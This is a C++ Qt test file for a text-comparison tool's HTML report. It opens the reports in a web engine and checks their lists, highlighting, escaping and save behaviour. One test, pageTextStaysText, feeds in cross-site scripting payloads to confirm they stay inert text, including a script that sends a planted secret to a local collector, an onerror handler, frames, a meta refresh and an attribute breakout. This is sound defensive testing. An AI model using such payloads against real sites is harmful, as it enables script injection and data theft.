/*
 * Builds HTML reports, opens them in a web engine page and compares what the page's document holds
 * with other views of the same comparison: the lines format, the run explanations and the window's
 * panes. Each test goes through open(), which writes the report to a file, loads it and runs a
 * script that returns the document's parts as JSON. The folder, profile and page are shared by the
 * tests, and each open() replaces the page's previous document. The last two tests get their
 * report from the window's save command, with file dialogs and messages answered by script.
 */
#include "app/form1.h"
#include "cli/compare_report.h"
#include "compare/run_explanations.h"
#include "platform/rich_text_box.h"
#include "platform/web_browser.h"
#include "report/html_report.h"
#include "report/visible_text.h"
#include "rules/line_filter.h"
#include "rules/window_rules.h"
#include "testkit/loopback_collector.h"
#include "testkit/scripted_dialogs.h"
#include "testkit/test_files.h"

#include <QAction>
#include <QApplication>
#include <QContextMenuEvent>
#include <QGroupBox>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMenu>
#include <QPushButton>
#include <QSignalSpy>
#include <QStringDecoder>
#include <QTemporaryDir>
#include <QTest>
#include <QTextBlock>
#include <QUrl>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineScript>

#include <memory>

// The HTML report as a browser reads it: the report is opened in a plain browser page (scripts
// on, as any browser has them) and its parts are read from the page's document, not from the
// bytes written.
class tst_HtmlReport : public QObject
{
    Q_OBJECT

public:
    // Called by QTEST_MAIN before the application object exists, which is when a process that uses
    // the web engine has to be prepared.
    static void initMain() { WebBrowser::prepareProcess(); }

private slots:
    void initTestCase();
    void cleanupTestCase();
    void showsWhatTheLinesFormatLists_data();
    void showsWhatTheLinesFormatLists();
    void unseenCharactersShownAsEscapes_data();
    void unseenCharactersShownAsEscapes();
    void pageTextStaysText();
    void summaryOfPairs();
    void windowSavesWhatItShows();
    void windowReportOfLargeDocuments();

private:
    // The report opened in the browser page, and what the script gave of its document.
    QJsonObject open(const QByteArray &html, const char *script = nullptr);

    QTemporaryDir m_folder;
    std::unique_ptr<QWebEngineProfile> m_profile;
    std::unique_ptr<QWebEnginePage> m_page;
    // Gives each report a file name of its own, report1.html, report2.html and so on, so no load
    // meets the address of an earlier one.
    int m_opened = 0;
};

namespace {

// What a browser makes of the report: per document the list's items and the full text's lines.
constexpr const char *kReadReport = R"js(
(() => {
  const read = (selector) => [...document.querySelectorAll(selector)].map(li => ({
    value: li.value, id: li.id, text: li.textContent, title: li.getAttribute('title') || '',
    red: [...li.querySelectorAll('span.r')].map(s => s.textContent).join(''),
    missing: li.classList.contains('m'), ignored: li.classList.contains('i') }));
  const out = { title: document.title, scripts: document.scripts.length,
    heading: (document.querySelector('h2') || {}).textContent,
    elements: [...new Set([...document.querySelectorAll('body *')].map(e => e.localName))].sort(),
    handlers: [...document.querySelectorAll('*')].filter(
      e => [...e.attributes].some(a => a.name.startsWith('on'))).length,
    rows: [...document.querySelectorAll('tbody tr')].map(
      tr => [...tr.cells].map(td => td.textContent)),
    links: [...document.querySelectorAll('a[href]')].map(a => a.getAttribute('href')) };
  for (const d of [1, 2]) {
    out['list' + d] = read(`ol.list[data-document="${d}"] > li`);
    out['text' + d] = read(`ol.text[data-document="${d}"] > li`);
  }
  return JSON.stringify(out);
})()
)js";

// Every listed line and line of the full text, with whether its characters are drawn from left
// to right in the order the document holds them (the line kept on one line to measure it).
constexpr const char *kReadDrawnOrder = R"js(
(() => {
  const range = document.createRange();
  const leftToRight = (li) => {
    li.style.whiteSpace = 'pre';
    const walker = document.createTreeWalker(li, NodeFilter.SHOW_TEXT);
    let last = -Infinity;
    let drawn = 0;
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
      for (let i = 0; i < node.length; ++i) {
        range.setStart(node, i);
        range.setEnd(node, i + 1);
        const box = range.getBoundingClientRect();
        if (box.width === 0)
          continue;
        ++drawn;
        if (box.left < last - 0.5)
          return false;
        last = box.left;
      }
    }
    return drawn > 0;
  };
  const out = { title: document.title, heading: document.querySelector('h2').textContent,
    rules: [...document.querySelectorAll('code')].map(c => c.textContent), lines: [] };
  for (const li of document.querySelectorAll('ol > li'))
    out.lines.push({ text: li.textContent, leftToRight: leftToRight(li) });
  return JSON.stringify(out);
})()
)js";

// Pane text: lines end at carriage returns.
QString paneText(const QString &lines)
{
    QString text = lines;
    text.replace(QLatin1Char('\n'), QLatin1Char('\r'));
    return text;
}

// Takes the text of the items that keep accepts, in their order. With missing as the filter, the
// lines of the full text reduce to those marked as missing and can be compared directly with the
// list.
QStringList texts(const QJsonArray &items, bool (*keep)(const QJsonObject &))
{
    QStringList out;
    for (const QJsonValue &item : items) {
        if (keep(item.toObject()))
            out.append(item.toObject().value(QStringLiteral("text")).toString());
    }
    return out;
}

// A tool tip's text: its lines as the report shows them.
QString shownLines(const QString &text)
{
    // ShownText gets one line at a time, so the line feeds between the lines stay line feeds and
    // are not handled as characters of the text.
    QStringList lines = text.split(QLatin1Char('\n'));
    for (QString &line : lines)
        line = Report::ShownText(line);
    return lines.join(QLatin1Char('\n'));
}

bool any(const QJsonObject &) { return true; }
// The script sets this flag from the item's class "m"; an item without the key counts as not
// missing.
bool missing(const QJsonObject &item) { return item.value(QStringLiteral("missing")).toBool(); }

} // namespace

void tst_HtmlReport::initTestCase()
{
    QVERIFY(m_folder.isValid());
    m_profile = std::make_unique<QWebEngineProfile>();
    m_page = std::make_unique<QWebEnginePage>(m_profile.get());
}

void tst_HtmlReport::cleanupTestCase()
{
    // The page goes first, because a web engine profile must outlive the pages that use it.
    m_page.reset();
    m_profile.reset();
}

// Without a script of its own a test gets kReadReport. On a timeout or failed load the test is
// marked as failed and an empty object comes back, so callers go on with empty lists. qFail is
// called directly because QVERIFY returns without a value, which does not compile in a function
// that returns one.
QJsonObject tst_HtmlReport::open(const QByteArray &html, const char *script)
{
    const QString path = m_folder.filePath(QStringLiteral("report%1.html").arg(++m_opened));
    TestFiles::write(path, html);
    // The spy has to listen before load() is called, or the signal could be missed.
    QSignalSpy loaded(m_page.get(), &QWebEnginePage::loadFinished);
    m_page->load(QUrl::fromLocalFile(path));
    // wait() is false when no signal came within a minute; the signal's first argument tells
    // whether the load succeeded.
    if (!loaded.wait(60000) || !loaded.first().first().toBool()) {
        QTest::qFail("the report did not load", __FILE__, __LINE__);
        return {};
    }
    QString json;
    bool answered = false;
    // The application world sees the page's document but not the variables of the page's own
    // scripts, so the two cannot disturb each other. The result comes later through the callback,
    // so the code below waits for the flag and not for a return value.
    m_page->runJavaScript(QString::fromLatin1(script ? script : kReadReport),
                          QWebEngineScript::ApplicationWorld, [&](const QVariant &result) {
                              json = result.toString();
                              answered = true;
                          });
    if (!QTest::qWaitFor([&] { return answered; }, 60000)) {
        QTest::qFail("the report's document could not be read", __FILE__, __LINE__);
        return {};
    }
    // The script returns its object as JSON text; text that does not parse gives an empty object
    // here.
    return QJsonDocument::fromJson(json.toUtf8()).object();
}

// The rows hold inputs only. What each should give is worked out in the test from the lines
// format, the explanations and the red ranges, so a new row needs no expected result.
void tst_HtmlReport::showsWhatTheLinesFormatLists_data()
{
    QTest::addColumn<QString>("text1");
    QTest::addColumn<QString>("text2");
    QTest::addColumn<QString>("rules");
    QTest::newRow("lines on both sides") << "same\nonly one\nsame\nrepeat\nrepeat"
                                         << "same\nonly two" << QString();
    QTest::newRow("equal documents") << "a\nb"
                                     << "b\na" << QString();
    // Blanks at the ends of lines, a tab and empty lines test that the report keeps the text of a
    // line as the document has it, whatever counts as equal in the comparison.
    QTest::newRow("blanks, tabs and empty lines") << "  lead\ntrail  \n\n\ttab\nx"
                                                  << "lead\ntrail\n\nx" << QString();
    // The window colours a missing line wherever it ends a longer one: a red tail on a line
    // that is not itself missing.
    QTest::newRow("a missing line that ends another") << "end\nthe end"
                                                      << "the end" << QString();
    QTest::newRow("characters beyond the first plane, controls and reordering")
        << QStringLiteral("emoji \U0001F600\nbell \a\nrtl \u202Eabc\nnbsp\u00A0x")
        << QStringLiteral("emoji \U0001F600") << QString();
    QTest::newRow("markup and entities as text") << "<b>bold</b>\n&amp; &lt;\n\"quoted\" 'single'"
                                                 << "<b>bold</b>" << QString();
    // The first rule leaves out the two lines that differ only in the day; the second makes "Same"
    // and "same" equal. This is the one row with an ignore rule, which the check of the "Ignored:"
    // titles relies on.
    QTest::newRow("ignored lines and folds") << "Last updated: Monday\nSame\nCase"
                                             << "Last updated: Tuesday\nsame\nother"
                                             << "ignore /^Last updated/\nignore-case";
}

void tst_HtmlReport::showsWhatTheLinesFormatLists()
{
    QFETCH(QString, text1);
    QFETCH(QString, text2);
    QFETCH(QString, rules);
    const Rules::RuleSet ruleSet = Rules::RuleSet::fromText(rules, nullptr);
    const TextComparison::Comparison comparison
        = TextComparison::compare(QStringLiteral("a.html"), paneText(text1),
                                  QStringLiteral("b.html"), paneText(text2), ruleSet);
    Report::HtmlReport report(QStringLiteral("a.html and b.html"), ruleSet);
    // The two numbers are a pair's number and its line in the list of pairs, as summaryOfPairs
    // shows; a comparison that stands alone passes 0 for both. The last value is the reason why a
    // pair was not compared, empty here.
    report.add({0, 0, comparison.one.name, comparison.two.name, comparison, QString()});
    const QJsonObject read = open(report.html());

    // What --format lines prints ("1" or "2", a tab and the line), its unseen characters shown.
    QStringList expected[2];
    const QString lines = QString::fromUtf8(
        Cli::FormatComparison(Cli::Format::Lines, comparison, Cli::PairPlace()));
    // For "2", a tab and "only two", the first character selects expected[1] and mid(2) leaves
    // "only two". Skipping empty parts drops just the piece after the last line feed: a missing
    // line that is empty still has its number and tab.
    for (const QString &line : lines.split(QLatin1Char('\n'), Qt::SkipEmptyParts))
        expected[line.at(0) == QLatin1Char('2') ? 1 : 0].append(Report::ShownText(line.mid(2)));

    // Made from the two texts and the rules, not from the report, so the titles are checked
    // against a second source.
    const RunExplanations explanations(comparison.one.text, comparison.two.text,
                                       Rules::LineFilter(ruleSet));
    const TextComparison::ComparedDocument *documents[2] = {&comparison.one, &comparison.two};
    for (int d = 0; d < 2; ++d) {
        const QString number = QString::number(d + 1);
        const QJsonArray list = read.value(QStringLiteral("list") + number).toArray();
        const QJsonArray text = read.value(QStringLiteral("text") + number).toArray();
        // The list and the marked lines of the full text are two separate parts of the report;
        // both must name the same lines in the same order.
        QCOMPARE(texts(list, any), expected[d]);
        QCOMPARE(texts(text, missing), expected[d]);
        // Every line of the document stands in the full text, in its place.
        QCOMPARE(text.size(), qsizetype(documents[d]->lines.size()));
        for (qsizetype i = 0; i < text.size(); ++i) {
            const QJsonObject line = text.at(i).toObject();
            QCOMPARE(line.value(QStringLiteral("text")).toString(),
                     Report::ShownText(documents[d]->line(std::size_t(i))));
        }
        // Each listed line is numbered as in the document, links to its place there, and
        // tells on hover why it is red, in the words of the window's tool tip.
        for (const QJsonValue &value : list) {
            const QJsonObject item = value.toObject();
            // The number of a list item counts from 1 and the arrays from 0, hence the - 1 below.
            const int lineNumber = item.value(QStringLiteral("value")).toInt();
            const QJsonObject inText = text.at(lineNumber - 1).toObject();
            QCOMPARE(inText.value(QStringLiteral("text")), item.value(QStringLiteral("text")));
            QVERIFY(inText.value(QStringLiteral("missing")).toBool());
            const QString explanation = shownLines(
                explanations.explain(documents[d]->line(std::size_t(lineNumber - 1)), d + 1));
            // The script turns an absent title into an empty string, so without this check a line
            // with no explanation anywhere would pass the comparisons below.
            QVERIFY(!explanation.isEmpty());
            QCOMPARE(item.value(QStringLiteral("title")).toString(), explanation);
            QCOMPARE(inText.value(QStringLiteral("title")).toString(), explanation);
        }
        // The red of each line is what the window's pane gives it (its carriage returns aside).
        const std::vector<TextRange> red = TextComparison::redRanges(*documents[d]);
        for (qsizetype i = 0; i < text.size(); ++i) {
            const LineDifferences::LineSpan span = documents[d]->lines[std::size_t(i)];
            QString expectedRed;
            for (const TextRange &range : red) {
                // Clips the range to the line. In "end", a carriage return and "the end", the
                // second line starts at 4 and is 7 long; a range of 3 from 8 gives from = 8 and to
                // = min(11, 11) = 11, which is "end". On the first line, 0 to 3, it gives from = 8
                // and to = 3, so nothing is added.
                const int from = std::max(range.start, span.start);
                const int to = std::min(range.start + range.length, span.start + span.length);
                if (from < to)
                    expectedRed += Report::ShownText(documents[d]->text.mid(from, to - from));
            }
            QCOMPARE(text.at(i).toObject().value(QStringLiteral("red")).toString(), expectedRed);
        }
        for (const QJsonValue &value : text) {
            const QJsonObject line = value.toObject();
            if (line.value(QStringLiteral("ignored")).toBool())
                QVERIFY2(
                    line.value(QStringLiteral("title"))
                        .toString()
                        .startsWith(QLatin1String("Ignored: the rule \"ignore /^Last updated/\"")),
                    qPrintable(line.value(QStringLiteral("title")).toString()));
        }
    }
}

void tst_HtmlReport::unseenCharactersShownAsEscapes_data()
{
    QTest::addColumn<QString>("line");
    QTest::addColumn<QString>("shown");
    // The NUL stands inside the literal and counts as a character, since QStringLiteral takes the
    // length from the array and not from the first NUL.
    QTest::newRow("escape, bell and NUL")
        << QStringLiteral("a\x1b[2Jb\a\0c") << "a\\u001b[2Jb\\u0007\\u0000c";
    QTest::newRow("other C0 controls")
        << QStringLiteral("a\x01\x08\x0b\x0c\x1f.") << "a\\u0001\\u0008\\u000b\\u000c\\u001f.";
    QTest::newRow("delete and C1 controls") << QStringLiteral("a\x7f\u0080\u0085\u009b\u009f.")
                                            << "a\\u007f\\u0080\\u0085\\u009b\\u009f.";
    QTest::newRow("noncharacters")
        << QStringLiteral("a\uFFFE\uFFFF\uFDD0\uFDEF.") << "a\\ufffe\\uffff\\ufdd0\\ufdef.";
    // In a QString each of these is a surrogate pair. It must be read as one code point and give
    // one escape, not two escapes of lone surrogates.
    QTest::newRow("noncharacters at the ends of planes")
        << QStringLiteral("a\U0001FFFE\U0010FFFF.") << "a\\U0001fffe\\U0010ffff.";
    QTest::newRow("lone surrogates") << QStringLiteral("a") + QChar(0xD800) + QStringLiteral("b")
            + QChar(0xDFFF)
            + QStringLiteral(".") << "a\\ud800b\\udfff.";
    QTest::newRow("right-to-left override")
        << QStringLiteral("abc \u202Edef ghi") << "abc \\u202edef ghi";
    QTest::newRow("embeddings, overrides and their end")
        << QStringLiteral("a\u202Ab\u202Bc\u202Cd\u202De\u202Cf")
        << "a\\u202ab\\u202bc\\u202cd\\u202de\\u202cf";
    QTest::newRow("isolates") << QStringLiteral("a\u2067bc\u2069 \u2066d\u2068e\u2069")
                              << "a\\u2067bc\\u2069 \\u2066d\\u2068e\\u2069";
    QTest::newRow("direction marks")
        << QStringLiteral("1\u200F2\u200E3\u061C4") << "1\\u200f2\\u200e3\\u061c4";
    QTest::newRow("line and paragraph separators")
        << QStringLiteral("a\u2028b\u2029c") << "a\\u2028b\\u2029c";
    QTest::newRow("zero-width characters")
        << QStringLiteral("a\u200Bb\u200Dc\uFEFF") << "a\\u200bb\\u200dc\\ufeff";
    // A tab is text: the line's own blank, as the panes show it.
    QTest::newRow("tab") << QStringLiteral("a\tb") << "a\tb";
}

void tst_HtmlReport::unseenCharactersShownAsEscapes()
{
    QFETCH(QString, line);
    QFETCH(QString, shown);
    // The line is missing, it names its document and a rule holds it: every place where a
    // page's or a user's text reaches the report.
    const QString name = QStringLiteral("doc") + line + QStringLiteral(".html");
    const Rules::RuleSet rules
        = Rules::RuleSet::fromText(QStringLiteral("ignore never ") + line, nullptr);
    // The odd characters must not split the rule or make it unreadable; otherwise the comparison
    // of the shown rule at the end would have nothing to stand on.
    QCOMPARE(rules.rules().size(), 1);
    // The line stands between two lines that both documents have, so it is the only one missing.
    const TextComparison::Comparison comparison = TextComparison::compare(
        name, paneText(QStringLiteral("first\n") + line + QStringLiteral("\nlast")),
        QStringLiteral("b.html"), paneText(QStringLiteral("first\nlast")), rules);
    Report::HtmlReport report(name, rules);
    report.add({0, 0, comparison.one.name, comparison.two.name, comparison, QString()});
    const QByteArray html = report.html();

    // No such character in the file, in any form: a terminal that shows it runs no escape.
    QStringDecoder utf8(QStringDecoder::Utf8, QStringDecoder::Flag::Stateless);
    // decode() returns a proxy that does its work when it becomes a QString. The type is therefore
    // spelled out, and hasError() tells something only after this line.
    const QString decoded = utf8.decode(html);
    QVERIFY2(!utf8.hasError(), "the report is not UTF-8");
    // Collects the escapes of any unseen characters still in the file, so a failure names them.
    // Line feeds are let through, as the report's own markup has them; stretches without such
    // characters are ignored.
    QString held;
    Report::SplitEscaped(
        decoded, [](char32_t code) { return code != U'\n' && Report::Unseen(code); },
        [](QStringView) {}, [&](char32_t code) { held += Report::EscapedCodePoint(code); });
    QVERIFY2(held.isEmpty(), qPrintable(held));

    // As a browser reads it: the escapes in the line's place, its characters drawn in their
    // order, and the lines beside it as they are.
    const QJsonObject read = open(html, kReadDrawnOrder);
    const QJsonArray lines = read.value(QStringLiteral("lines")).toArray();
    // Hides the function texts() for the rest of this test.
    QStringList texts;
    for (const QJsonValue &value : lines) {
        const QJsonObject item = value.toObject();
        texts.append(item.value(QStringLiteral("text")).toString());
        QVERIFY2(item.value(QStringLiteral("leftToRight")).toBool(), qPrintable(texts.last()));
    }
    // The list of document 1, then the full texts.
    QCOMPARE(texts,
             QStringList({shown, QStringLiteral("first"), shown, QStringLiteral("last"),
                          QStringLiteral("first"), QStringLiteral("last")}));
    // Names show a tab as \t, as messages do.
    const QString shownName
        = QStringLiteral("doc") + QString(shown).replace(QLatin1Char('\t'), QLatin1String("\\t")) + QStringLiteral(".html");
    // The heading goes on with the second document's name, so only its start is compared.
    QVERIFY2(read.value(QStringLiteral("heading")).toString().startsWith(shownName),
             qPrintable(read.value(QStringLiteral("heading")).toString()));
    QCOMPARE(read.value(QStringLiteral("rules")).toArray(),
             QJsonArray({QStringLiteral("ignore never ") + shown}));
}

void tst_HtmlReport::pageTextStaysText()
{
    // A page whose text is markup that would run a script, load an image, a frame or a style
    // sheet, and send a planted secret to a collector; and a name that would break out of an
    // attribute.
    LoopbackCollector collector;
    const QString base = QStringLiteral("http://%1/").arg(QString::fromLatin1(collector.tcpHost()));
    // Each line tries another way out of plain text: a script, an error handler, a frame, a style
    // sheet, closing tags, a refresh, a quote that ends an attribute, a comment and a CDATA
    // section. One arg() call replaces every %1, so all the addresses lead to the collector, and
    // the last line also holds the address as plain text.
    const QString hostile
        = QStringLiteral("<script>document.title='owned';fetch('%1s?secret=PLANTED')</script>\n"
                         "<img src=%1i?secret=PLANTED onerror=\"document.title='owned'\">\n"
                         "<iframe src=\"%1f\"></iframe><link rel=stylesheet href=\"%1c\">\n"
                         "</li></ol><style>body{background:url(%1b)}</style>\n"
                         "<meta http-equiv=refresh content=\"0;url=%1m\">\n"
                         "\" onmouseover=\"document.title='owned'\" x=\"\n"
                         "<!-- <svg onload=alert(1)> -->\n<![CDATA[ ]]> &amp;lt; %1\n")
              .arg(base);
    const QString name = QStringLiteral("\"><script>document.title='owned'</script>.html");
    const TextComparison::Comparison comparison = TextComparison::compare(
        name, paneText(hostile), QStringLiteral("b.html"), paneText(QStringLiteral("<b>x</b>")));
    Report::HtmlReport report(name, Rules::RuleSet());
    report.add({0, 0, comparison.one.name, comparison.two.name, comparison, QString()});
    const QJsonObject read = open(report.html());
    // Let anything that the report could load or run have its time.
    QTest::qWait(1500);

    // Any request that the markup caused would have been heard by the collector during the wait.
    QCOMPARE(collector.heard, QList<QByteArray>());
    QCOMPARE(read.value(QStringLiteral("title")).toString(), name);
    // The value in read was taken before the wait; this one is asked for now, so it also catches a
    // title that was changed later.
    QCOMPARE(m_page->title(), name);
    // The default of -1 makes an absent number fail, where a plain toInt() would give 0 and pass.
    QCOMPARE(read.value(QStringLiteral("scripts")).toInt(-1), 0);
    QCOMPARE(read.value(QStringLiteral("handlers")).toInt(-1), 0);
    // Only the report's own elements: none that a page's text brought.
    const QStringList own
        = {QStringLiteral("a"),    QStringLiteral("div"), QStringLiteral("h1"),
           QStringLiteral("h2"),   QStringLiteral("h3"),  QStringLiteral("li"),
           QStringLiteral("ol"),   QStringLiteral("p"),   QStringLiteral("section"),
           QStringLiteral("span"), QStringLiteral("ul")};
    for (const QJsonValue &element : read.value(QStringLiteral("elements")).toArray())
        QVERIFY2(own.contains(element.toString()), qPrintable(element.toString()));
    // The page's text reads as it was, line for line.
    const QStringList lines = hostile.split(QLatin1Char('\n'));
    QCOMPARE(texts(read.value(QStringLiteral("list1")).toArray(), any), lines);
    QCOMPARE(texts(read.value(QStringLiteral("text1")).toArray(), any), lines);
}

// Three pairs, one for each outcome: different lines, a pair that could not be compared and equal
// lines. Their numbers are 1, 3 and 4, so rows and anchors must follow the number given and not
// the position in the table.
void tst_HtmlReport::summaryOfPairs()
{
    Report::HtmlReport report(QStringLiteral("Pairs of pairs.tsv"), Rules::RuleSet());
    const TextComparison::Comparison differ
        = TextComparison::compare(QStringLiteral("a.html"), paneText(QStringLiteral("x\ny")),
                                  QStringLiteral("b.html"), paneText(QStringLiteral("x")));
    const TextComparison::Comparison same
        = TextComparison::compare(QStringLiteral("c.html"), paneText(QStringLiteral("x")),
                                  QStringLiteral("d.html"), paneText(QStringLiteral("x")));
    report.add({1, 2, differ.one.name, differ.two.name, differ, QString()});
    // A pair without a comparison passes std::nullopt and the reason in its place; its row shows
    // dashes where the others have counts. The name in angle brackets must come out as text in the
    // table.
    report.add({3, 5, QStringLiteral("e.html"), QStringLiteral("<f>.html"), std::nullopt,
                QStringLiteral("Pair 3 (line 5): document 2, \"<f>.html\", does not exist.")});
    report.add({4, 6, same.one.name, same.two.name, same, QString()});
    const QJsonObject read = open(report.html());

    const QJsonArray rows = read.value(QStringLiteral("rows")).toArray();
    const QStringList expected[] = {
        {QStringLiteral("1 (line 2)"), QStringLiteral("a.html and b.html"),
         QStringLiteral("Lines differ"), QStringLiteral("1"), QStringLiteral("0")},
        {QStringLiteral("3 (line 5)"), QStringLiteral("e.html and <f>.html"),
         QStringLiteral("Not compared"), QStringLiteral("\u2014"), QStringLiteral("\u2014")},
        {QStringLiteral("4 (line 6)"), QStringLiteral("c.html and d.html"),
         QStringLiteral("Same lines"), QStringLiteral("0"), QStringLiteral("0")},
    };
    // Checked first because the row number is used as an index into the three expected rows.
    QCOMPARE(rows.size(), 3);
    for (qsizetype i = 0; i < rows.size(); ++i)
        QCOMPARE(rows.at(i).toVariant().toStringList(), expected[i]);
    // Each row links to its pair's section.
    const QStringList links = read.value(QStringLiteral("links")).toVariant().toStringList();
    for (const char *anchor : {"#p1", "#p3", "#p4"})
        QVERIFY2(links.contains(QLatin1String(anchor)), anchor);
}

namespace {

// The characters that a pane shows in red, line by line (lines end at carriage returns).
QStringList redOf(const RichTextBox &pane)
{
    QStringList lines;
    // A block is one line of the pane, and its fragments are runs of characters with one format. A
    // line with no red still adds an empty entry, so positions in the result match line numbers.
    for (QTextBlock block = pane.document()->begin(); block.isValid(); block = block.next()) {
        QString red;
        for (auto fragment = block.begin(); !fragment.atEnd(); ++fragment) {
            if (fragment.fragment().charFormat().foreground().color() == QColor(Qt::red))
                red += fragment.fragment().text();
        }
        lines.append(red);
    }
    // The lines are joined with the separator that Qt uses between blocks, pass through the text
    // box's own conversion, and are split again at the carriage returns it gives.
    return RichTextBox::fromDocumentText(lines.join(QChar::ParagraphSeparator))
        .split(QLatin1Char('\r'));
}

} // namespace

void tst_HtmlReport::windowSavesWhatItShows()
{
    ScriptedDialogs dialogs;
    Form1 form;
    form.setOptionValue(form.Option1, true);
    form.show();
    QVERIFY(QTest::qWaitForWindowExposed(&form));
    // The rule must be set before the click below, since that click starts the comparison whose
    // result is saved.
    form.rules().setText(QStringLiteral("ignore /^Updated/"), Rules::WindowRules::Keeping::ThisRun);
    form.RichTextBox1->setText(
        QStringLiteral("Title\rUpdated Monday\ronly in one <b>\rthe end\rend\r"));
    form.RichTextBox2->setText(QStringLiteral("Title\rUpdated Tuesday\rthe end\r"));
    // Compares the two texts; the difference panes, RichTextBox3 and RichTextBox4, have their
    // lines from here on.
    form.PushButton1->click();

    // The command is in the panes' edit menu, and its shortcut saves the report.
    RichTextBox *pane = form.RichTextBox1;
    pane->setAutoVerbMenu(true);
    QContextMenuEvent request(QContextMenuEvent::Keyboard, pane->cursorRect().center(),
                              pane->mapToGlobal(pane->cursorRect().center()));
    QApplication::sendEvent(pane, &request);
    // The event handler returns with the menu still open, so it can be found as the active popup.
    // It is closed before the shortcut is pressed, because an open popup would take the key
    // itself.
    auto *menu = qobject_cast<QMenu *>(QApplication::activePopupWidget());
    QVERIFY(menu);
    auto *save = form.findChild<QAction *>(QStringLiteral("SaveReportAction"));
    QVERIFY(save);
    QVERIFY(menu->actions().contains(save));
    menu->close();
    const QString path = m_folder.filePath(QStringLiteral("window.html"));
    // The answer has to be in place before the key press, as the file dialog opens and is answered
    // while that key is handled.
    dialogs.answerFiles({path});
    QTest::keyClick(&form, Qt::Key_S, Qt::ControlModifier | Qt::ShiftModifier);
    QCOMPARE(dialogs.fileDialogs.size(), 1);
    QCOMPARE(dialogs.fileDialogs.first().title, QStringLiteral("Save Report"));
    QCOMPARE(dialogs.messageTexts(), QStringList());
    // The pointer must be back to normal once the report is saved.
    QCOMPARE(form.MousePointer(), Form1::Pointer::Default);
    const QByteArray written = TestFiles::read(path);
    const QJsonObject read = open(written);

    // The lists are the difference panes' lines, the red is the full-text panes' red.
    RichTextBox *lists[2] = {form.RichTextBox3, form.RichTextBox4};
    RichTextBox *fullTexts[2] = {form.RichTextBox1, form.RichTextBox2};
    for (int d = 0; d < 2; ++d) {
        const QString number = QString::number(d + 1);
        QStringList listed = lists[d]->Text().split(QLatin1Char('\r'));
        // Drops the empty pieces that the split leaves, such as the one after a final carriage
        // return.
        listed.removeAll(QString());
        QCOMPARE(texts(read.value(QStringLiteral("list") + number).toArray(), any), listed);
        QStringList shownRed;
        for (const QJsonValue &line : read.value(QStringLiteral("text") + number).toArray())
            shownRed.append(line.toObject().value(QStringLiteral("red")).toString());
        QStringList paneRed = redOf(*fullTexts[d]);
        // Brings the pane's lines to the report's count: entries beyond it are cut off and absent
        // ones become empty, which means no red.
        paneRed.resize(shownRed.size());
        QCOMPARE(shownRed, paneRed);
    }
    // Two empty lists would also be equal, so this makes sure that the loop above compared
    // something.
    QVERIFY(!texts(read.value(QStringLiteral("list1")).toArray(), any).isEmpty());
    QVERIFY(written.contains("<code>ignore /^Updated/</code>"));
    // The documents are named as their frames name them.
    QCOMPARE(read.value(QStringLiteral("heading")).toString(),
             QStringLiteral("%1 and %2").arg(form.Frame1->title(), form.Frame3->title()));

    // An existing report is replaced only after a Yes.
    dialogs.answerFiles({path});
    // File name and answer are both queued before the trigger: the file dialog comes first, then
    // the question about the existing file.
    dialogs.answerMessage(MsgBoxResult::No);
    form.RichTextBox2->setText(QStringLiteral("other\r"));
    save->trigger();
    QCOMPARE(dialogs.messageTexts(),
             QStringList {QStringLiteral("Are you sure you wish to overwrite ") + path
                          + QStringLiteral(" ?")});
    // After the No, the file must hold the same bytes as after the first save.
    QCOMPARE(TestFiles::read(path), written);
}

void tst_HtmlReport::windowReportOfLargeDocuments()
{
    // Panes of this many lines keep their texts in stores of their own; the report reads them
    // as it reads the small ones.
    ScriptedDialogs dialogs;
    Form1 form;
    form.setOptionValue(form.Option1, true);
    QString one;
    QString two;
    for (int i = 0; i < 10000; ++i) {
        one += QStringLiteral("line %1\r").arg(i);
        if (i % 1000 != 7)
            two += QStringLiteral("line %1\r").arg(i);
    }
    form.RichTextBox1->setText(one);
    form.RichTextBox2->setText(two);
    // The test is about panes that hold stores, so it stops here if this many lines no longer lead
    // to one in both panes.
    QVERIFY(form.RichTextBox1->holdsStore() && form.RichTextBox2->holdsStore());
    form.PushButton1->click();
    QStringList listed = form.RichTextBox3->Text().split(QLatin1Char('\r'));
    listed.removeAll(QString());
    QCOMPARE(listed.size(), 10);

    const QString path = m_folder.filePath(QStringLiteral("large.html"));
    dialogs.answerFiles({path});
    // Triggers the action directly; the menu and the shortcut are covered by
    // windowSavesWhatItShows.
    form.findChild<QAction *>(QStringLiteral("SaveReportAction"))->trigger();
    QCOMPARE(dialogs.messageTexts(), QStringList());
    const QJsonObject read = open(TestFiles::read(path));
    QCOMPARE(texts(read.value(QStringLiteral("list1")).toArray(), any), listed);
    // The text ends with a carriage return, so the split gives 10001 entries, the last one empty,
    // and the report must have the same number of lines.
    QCOMPARE(texts(read.value(QStringLiteral("text1")).toArray(), any),
             one.split(QLatin1Char('\r')));
}

QTEST_MAIN(tst_HtmlReport)
#include "tst_html_report.moc"
